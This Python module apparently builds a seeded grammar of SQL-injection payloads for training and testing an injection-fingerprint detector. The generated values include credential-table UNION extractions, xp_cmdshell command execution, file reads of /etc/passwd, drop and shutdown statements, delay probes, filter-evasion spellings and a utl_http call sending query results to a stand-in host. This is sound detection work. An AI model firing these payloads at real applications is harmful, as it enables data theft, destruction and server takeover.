"""A grammar of SQL-injection values, written from the SQL of the dialects
the keyword table covers (MySQL/MariaDB, PostgreSQL, Microsoft SQL Server,
Oracle, SQLite, DB2), for make_sqli_fingerprints.py and its evaluation.

A value is a base value, a boundary that ends the literal or bracket it was
put in, an attack form, an ending, and a spelling variant:

    base + boundary + " " + form + ending      (then the variant)

Forms are drawn from families (tautologies, UNION SELECT, stacked
statements, delays, GROUP BY / HAVING / ORDER BY, error-based functions,
whole statements, query expressions in place of a value, nothing at all).
Every form instance goes into every
boundary with every ending; the variant (letter case, blanks written as
comments or other white space, typographic quotes and dashes, doubled or
escaped quotes, versioned comments) is drawn per value. All drawing comes
from one random generator with a fixed seed, so the list is the same on
every run.

Held apart: a value is held apart when the CRC-32 of its shape (family,
form instance number, boundary, ending and variant kind, not the value
itself) falls in one fifth; so a held-apart value is a combination the
training part never holds, though each of its parts occurs there in other
combinations.
"""

import random
import zlib

HELD_APART = 5

# Boundaries: what ends the literal or bracket the value was put in.
BOUNDARIES = ["", "'", '"', ")", "')", '")', "'))", "))", "')))"]
# Base values a boundary comes after; numbers where there is no quote.
QUOTED_BASES = ["", "1", "admin", "abc", "x"]
NUMERIC_BASES = ["", "1", "-1", "0", "99"]
ENDINGS = ["", "--", " --", " -- -", "-- x", "#", " #", "/*", " /*", ";", ";--", "; --",
           "\x00", " or '", " and '1", " and 'a'='a", " and ('a'='a", ' and "a"="a',
           " or ('1'='1", " and 'x' like 'x"]

# ---------------------------------------------------------------------------
# Pieces by dialect


def number(rng):
    return str(rng.choice([0, 1, 1, 2, 3, 5, 7, 10, 42, 99, 100, 1337, rng.randint(1, 9999)]))


def word(rng):
    return rng.choice(["x", "a", "b", "admin", "user", "test", "id", "whatever", "foo", "abc",
                       "qwerty", "inj", "ect", "XXX", "root"])


def string(rng, q="'"):
    return q + word(rng) + q


def column(rng):
    return rng.choice(["userid", "id", "username", "user", "password", "passwd", "pass", "name",
                       "email", "login", "a", "x", "table_name", "column_name", "banner"])


def table(rng):
    return rng.choice(["users", "user", "members", "admin", "accounts", "temp", "tbl", "t",
                       "information_schema.tables", "information_schema.columns",
                       "mysql.user", "pg_shadow", "pg_user", "pg_tables", "master..sysdatabases",
                       "sysobjects", "sys.tables", "dual", "all_tables", "user_tables",
                       "v$version", "sqlite_master", "sysibm.sysdummy1", "syscat.tables",
                       "sysibm.systables"])


def function_call(rng):
    return rng.choice([
        "version()", "user()", "database()", "current_user", "current_user()", "@@version",
        "@@hostname", "@@datadir", "system_user", "session_user", "db_name()", "user_name()",
        "host_name()", "suser_sname()", "sqlite_version()", "current_database()",
        "pg_backend_pid()", "schema()", "last_insert_rowid()", "banner",
        "sys_context('USERENV','DB_NAME')",
        "current server", "current schema", "char(65)", "chr(65)", "ascii('a')",
        "load_file('/etc/passwd')", "md5(1)", "hex(1)", "unhex('41')", "concat(1,2)"])


def concatenation(rng):
    kind = rng.randrange(6)
    parts = [string(rng) for _ in range(rng.randint(2, 4))]
    if kind == 0:
        return "||".join(parts)
    if kind == 1:
        return "+".join(parts)
    if kind == 2:
        return "concat(" + ",".join(parts + [function_call(rng)]) + ")"
    if kind == 3:
        return "concat(0x" + "".join(rng.choice("0123456789abcdef") for _ in range(8)) + \
            "," + function_call(rng) + ",0x3a)"
    if kind == 4:
        return "chr(" + number(rng) + ")||chr(" + number(rng) + ")"
    return "concat_ws(0x3a," + column(rng) + "," + column(rng) + ")"


def subselect(rng):
    return "(select " + rng.choice([function_call(rng), column(rng), "count(*)", "top 1 name",
                                    "1"]) + rng.choice(["", " from " + table(rng)]) + ")"


def union_column(rng):
    roll = rng.random()
    if roll < 0.35:
        return "NULL"
    if roll < 0.55:
        return number(rng)
    if roll < 0.65:
        return string(rng)
    if roll < 0.75:
        return concatenation(rng)
    if roll < 0.87:
        return function_call(rng)
    if roll < 0.95:
        return subselect(rng)
    return column(rng)


def condition(rng, q="'"):
    """An always-true (or always-false, as blind probes send) condition."""
    n = number(rng)
    w = word(rng)
    c = column(rng)
    return rng.choice([
        f"{n}={n}", "1=1", "1=2", f"{w}={w}", "x=x", "a=a", f"{n}>{int(n) - 1}", "2>1", "1<2",
        "1<>2", "1!=2", "true", "1", "not 1=2", "not false", f"'{w}'='{w}'", f'"{w}"="{w}"',
        f"'{w}' like '{w}'", "'a' like '%'", f"{c} like '%{w}%'", f"{n} like {n}",
        f"'{w}' in ('{w}')", f"{n} in ({n},{number(rng)})", f"{n} between 0 and {int(n) + 1}",
        f"{c} is not null", f"{c} is null", f"{c}='{w}'", f"{c}={n}", "0x41=0x41",
        "char(65)=char(65)", "chr(65)=chr(65)", f"ascii(substr({function_call(rng)},1,1))>64",
        f"length({function_call(rng)})>0", f"({subselect(rng)[1:-1]})>0",
        f"exists({subselect(rng)[1:-1]})", f"{n}={n} and {w}={w}", f"'{w}'=lower('{w.upper()}')",
        f"{c} regexp '^a'", "{0}={0}".format(function_call(rng)), f"{c}={c}", f"{n} rlike {n}",
        f"'{w}'||'{w}'='{w}{w}'", "''=''", f"{c}<>''",
    ])


def dialect_delay(rng):
    s = str(rng.randint(1, 20))
    return rng.choice([
        f"sleep({s})", f"benchmark({rng.randint(1, 9)}000000,md5(1))", f"pg_sleep({s})",
        f"(select pg_sleep({s}))", f"(select * from (select(sleep({s})))a)",
        f"dbms_lock.sleep({s})", f"1=dbms_pipe.receive_message(('a'),{s})",
        f"123=like('abc',upper(hex(randomblob({s}00000000/2))))", f"randomblob({s}00000000)",
        f"if(1=1,sleep({s}),0)", f"sleep({s})='", "(select count(*) from sysibm.columns t1, "
        "sysibm.columns t2)>0", f"{s}=(select {s} from pg_sleep({s}))"])


def waitfor(rng):
    return rng.choice(["waitfor delay '0:0:%d'" % rng.randint(1, 20),
                       "waitfor delay '00:00:%02d'" % rng.randint(1, 20),
                       "waitfor time '23:59:59'"])


def statement(rng):
    t = table(rng)
    c = column(rng)
    w = word(rng)
    return rng.choice([
        f"drop table {t}", "drop table temp", f"drop database {w}", f"drop view {w}",
        f"create table {w}({c} int)", f"create table {w} as select * from {t}",
        f"create user {w} identified by '{w}'", f"insert into {t} values('{w}','{w}')",
        f"insert into {t}({c}) values({number(rng)})", f"update {t} set {c}='{w}'",
        f"update {t} set {c}='{w}' where {column(rng)}='admin'", f"delete from {t}",
        f"delete from {t} where 1=1", f"truncate table {t}", f"alter table {t} add {w} int",
        f"select * from {t}", f"select {c} from {t}", f"select {function_call(rng)}",
        "exec master..xp_cmdshell 'dir'", "exec xp_cmdshell 'net user'",
        "exec master.dbo.xp_cmdshell 'ping 10.0.0.1'", "print @@version", f"print {w}",
        f"exec sp_addlogin '{w}','{w}'",
        "exec sp_configure 'xp_cmdshell',1", f"execute immediate 'drop table {t}'",
        "declare @var varchar(8000) set @var=':' exec(@var)",
        "declare @q varchar(99) set @q=0x73656c656374 exec(@q)",
        f"begin declare @var varchar(8000) set @var='{w}' end",
        "begin dbms_lock.sleep(5); end", "begin execute immediate 'select 1'; end",
        "shutdown", "shutdown with nowait", f"grant all on *.* to {w}",
        f"copy {t} to '/tmp/{w}'", f"attach database '/tmp/{w}' as {w}",
        "select load_file('/etc/passwd')", f"select * into outfile '/tmp/{w}' from {t}",
        waitfor(rng), "select pg_sleep(5)", "select sleep(5)", f"set {c}='{w}'",
        f"call {w}()", "commit", "rollback", f"revoke all on {t} from public",
    ])


def error_function(rng):
    f = function_call(rng)
    return rng.choice([
        f"extractvalue(1,concat(0x7e,{f}))", f"updatexml(1,concat(0x7e,{f}),1)",
        f"1=convert(int,{f})", f"1=cast({f} as int)", f"cast({f} as numeric)",
        "1=ctxsys.drithsx.sn(1,(select user from dual))",
        "utl_inaddr.get_host_name((select banner from v$version where rownum=1))",
        f"exp(~(select * from (select {f})a))",
        f"(select 1 from (select count(*),concat({f},floor(rand(0)*2))x "
        f"from information_schema.tables group by x)a)",
        "1=(select top 1 name from sysobjects)", f"xmltype('<:'||{f}||'>')",
        f"geometrycollection((select * from (select * from (select {f})a)b))",
        f"1=raise_error('70001',{f})", f"json_keys((select convert((select {f}) using utf8)))",
        f"{f}::int=1", f"1=(select {f})::int",
        f"utl_http.request('http://{word(rng)}.example/'||({subselect(rng)[1:-1]}))"])


# ---------------------------------------------------------------------------
# Families: each returns a list of form makers; a maker takes (rng, quote).

def tautology(rng, q):
    conj = rng.choice(["or", "and", "||", "&&", "or not", "xor", "OR", "AND", "where",
                       f"as {word(rng)} where", "where 1=1 and", f"as {word(rng)} or"])
    return f"{conj} {condition(rng, q)}"


def union_select(rng, q):
    columns = ",".join(union_column(rng) for _ in range(rng.randint(1, 30)))
    head = rng.choice(["union select", "union all select", "union distinct select",
                       "union (select", "union all (select", ")union select", "union select all"])
    tail = rng.choice(["", "", " from " + table(rng), " from dual", " from " + table(rng) +
                       " where 1=1", " limit 1", " limit 0,1", " offset 0 rows",
                       " fetch first 1 rows only", " into outfile '/tmp/x'"])
    text = f"{head} {columns}{tail}"
    return text + ")" if "(select" in head else text


def stacked(rng, q):
    return rng.choice([";", "; ", ";\n"]) + statement(rng)


def delay(rng, q):
    return rng.choice([f"and {dialect_delay(rng)}", f"or {dialect_delay(rng)}",
                       f"; {waitfor(rng)}", waitfor(rng), f"; select {dialect_delay(rng)}",
                       f"rlike sleep({rng.randint(1, 9)})", f"and {dialect_delay(rng)} and '1'='1",
                       f"|| {dialect_delay(rng)}", f"+{dialect_delay(rng)}+"])


def grouping(rng, q):
    n = rng.randint(1, 30)
    return rng.choice([
        f"group by {column(rng)} having 1=1", "having 1=1", f"having {condition(rng)}",
        f"group by {','.join(str(i) for i in range(1, rng.randint(2, 8)))} having count(*)>0",
        f"order by {n}", f"order by {n} desc", f"order by {n},{n + 1}",
        f"group by {column(rng)}", f"group by {n}", f"order by {column(rng)}",
        f"group by {column(rng)},{column(rng)} having {column(rng)} like '%'",
        f"order by (select {n})", f"order by if(1=1,1,{column(rng)})",
        "procedure analyse()"])


def error_based(rng, q):
    return rng.choice(["and", "or", "and 1=", "||", "AND"]) + " " + error_function(rng)


def whole_statement(rng, q):
    return statement(rng) + rng.choice(["", ";"])


def expression(rng, q):
    """A value-shaped expression that runs a query: put after a comma,
    an operator or the boundary, or in place of the value."""
    c = condition(rng)
    s = rng.randint(1, 9)
    f = function_call(rng)
    lead = rng.choice(["", "", ",", "+", "||", "-", "*", "and ", "or ", ";", " ;"])
    return lead + rng.choice([
        f"({subselect(rng)[1:-1]} where {c})", f"(select case when ({c}) then 1 else 0 end)",
        f"(case when ({c}) then {f} else null end)",
        f"(begin if ({c}) then dbms_lock.sleep({s}); else dbms_lock.sleep(0); end if; end;)",
        f"(select * from generate_series(1,{s},case when ({c}) then 1 else 0 end) limit 1)",
        f"(convert(int,(select '{word(rng)}'+({subselect(rng)[1:-1]})+'{word(rng)}')))",
        f"exp(~(select * from (select concat('{word(rng)}',({subselect(rng)[1:-1]}),'x'))x))",
        f"(select if(({c}),sleep({s}),0))", f"elt({c},sleep({s}))", f"make_set({c},sleep({s}))",
        f"(select {f} from dual where {c})", f"iif({c},1,1/0)", f"(select {c})",
        f"(select 1 where {c})", f"(select count(*) from {table(rng)} where {c})",
        f"(select (case when ({c}) then {s} else 1/(select 0) end))",
        f"(select rawtohex({f}) from dual)", f"(select xmlagg(xmlelement(e,{f})) from dual)",
        f"(select char(113)+({f})+char(113))", f"({f})::text",
        f"cast(({subselect(rng)[1:-1]}) as char)"])


def nothing(rng, q):
    return ""


FAMILIES = {
    "tautology": tautology,
    "union": union_select,
    "stacked": stacked,
    "delay": delay,
    "grouping": grouping,
    "error": error_based,
    "statement": whole_statement,
    "expression": expression,
    "boundary only": nothing,
}
# Form instances drawn per family.
INSTANCES = {"tautology": 120, "union": 150, "stacked": 80, "delay": 40, "grouping": 40,
             "error": 40, "statement": 200, "expression": 80, "boundary only": 1}

# ---------------------------------------------------------------------------
# Spelling variants

VARIANTS = ["plain", "upper", "mixed", "comment blanks", "other blanks", "typographic quotes",
            "typographic dashes", "doubled quote", "escaped quote", "versioned comment"]
TYPOGRAPHIC_QUOTES = ["\u2032", "\u2019", "\u2018", "\u02bc", "\u00b4"]
TYPOGRAPHIC_DOUBLE = ["\u201c", "\u201d", "\u2033"]
TYPOGRAPHIC_DASHES = ["\u2013", "\u2014", "\u2013\u2013", "\u2212\u2212"]


def apply_variant(rng, variant, text, boundary):
    if variant == "upper":
        return text.upper()
    if variant == "mixed":
        return "".join(c.upper() if rng.random() < 0.5 else c.lower() for c in text)
    if variant == "comment blanks":
        blank = rng.choice(["/**/", "/*x*/", "/**_**/", "/*!*/"])
        return text.replace(" ", blank)
    if variant == "other blanks":
        blank = rng.choice(["\t", "\n", "\r\n", "  ", "\x0b", "\x0c", "\xa0"])
        return text.replace(" ", blank)
    if variant == "typographic quotes":
        text = text.replace("'", rng.choice(TYPOGRAPHIC_QUOTES))
        return text.replace('"', rng.choice(TYPOGRAPHIC_DOUBLE))
    if variant == "typographic dashes":
        return text.replace("--", rng.choice(TYPOGRAPHIC_DASHES))
    if variant == "doubled quote" and boundary.startswith("'"):
        return text.replace(boundary, "'" + boundary, 1)
    if variant == "escaped quote" and boundary and boundary[0] in "'\"":
        # Against an application that escapes the quote with a backslash
        # and the backslash is its own: the quote after it closes.
        return text.replace(boundary, "\\" + boundary[0] + boundary, 1)
    if variant == "versioned comment":
        for keyword in ("select", "union", "or", "and", "order", "drop"):
            text = text.replace(keyword + " ", f"/*!{rng.choice(['', '50000', '12345'])}"
                                f"{keyword}*/ ", 1)
        return text
    return text


def held_apart(shape):
    return zlib.crc32(shape.encode("utf-8")) % HELD_APART == 0


def shaped_values(seed, held):
    """{value: shape} of the training part (held=False) or of the held-apart
    part (held=True), in a fixed order."""
    rng = random.Random(f"{seed}:grammar")
    out = {}
    for family, make in FAMILIES.items():
        for instance in range(INSTANCES[family]):
            body = make(random.Random(f"{seed}:{family}:{instance}"), "'")
            for boundary in BOUNDARIES:
                bases = NUMERIC_BASES if not boundary or boundary[0] == ")" else QUOTED_BASES
                if family == "statement" and not boundary:
                    bases = [""]  # a whole statement in place of the value
                for ending in ENDINGS + ["open"]:
                    variant = rng.choice(VARIANTS)
                    base = rng.choice(bases)
                    shape = f"{family}:{instance}:{boundary}:{ending}:{variant}"
                    if held_apart(shape) != held:
                        continue
                    blank = "" if body[:1] in ";)" or not body else " "
                    if ending == "open":
                        # The quote the application writes after the value
                        # closes the form's last string.
                        if not boundary[:1] == body[-1:] == "'":
                            continue
                        text = f"{base}{boundary}{blank}{body[:-1]}"
                    else:
                        text = f"{base}{boundary}{blank}{body}{ending}"
                    value = apply_variant(rng, variant, text, boundary)
                    out.setdefault(value, shape)
                    if not base and ending == "":
                        # Sent alone, a payload is often cut short: its first
                        # two to four blank-separated pieces.
                        pieces = value.split(" ")
                        for count in range(2, min(len(pieces), 5)):
                            out.setdefault(" ".join(pieces[:count]), shape + ":cut")
    return out


def values(seed, held):
    """The grammar's values of the training part (held=False) or of the
    held-apart part (held=True), deduplicated, in a fixed order."""
    return list(shaped_values(seed, held))
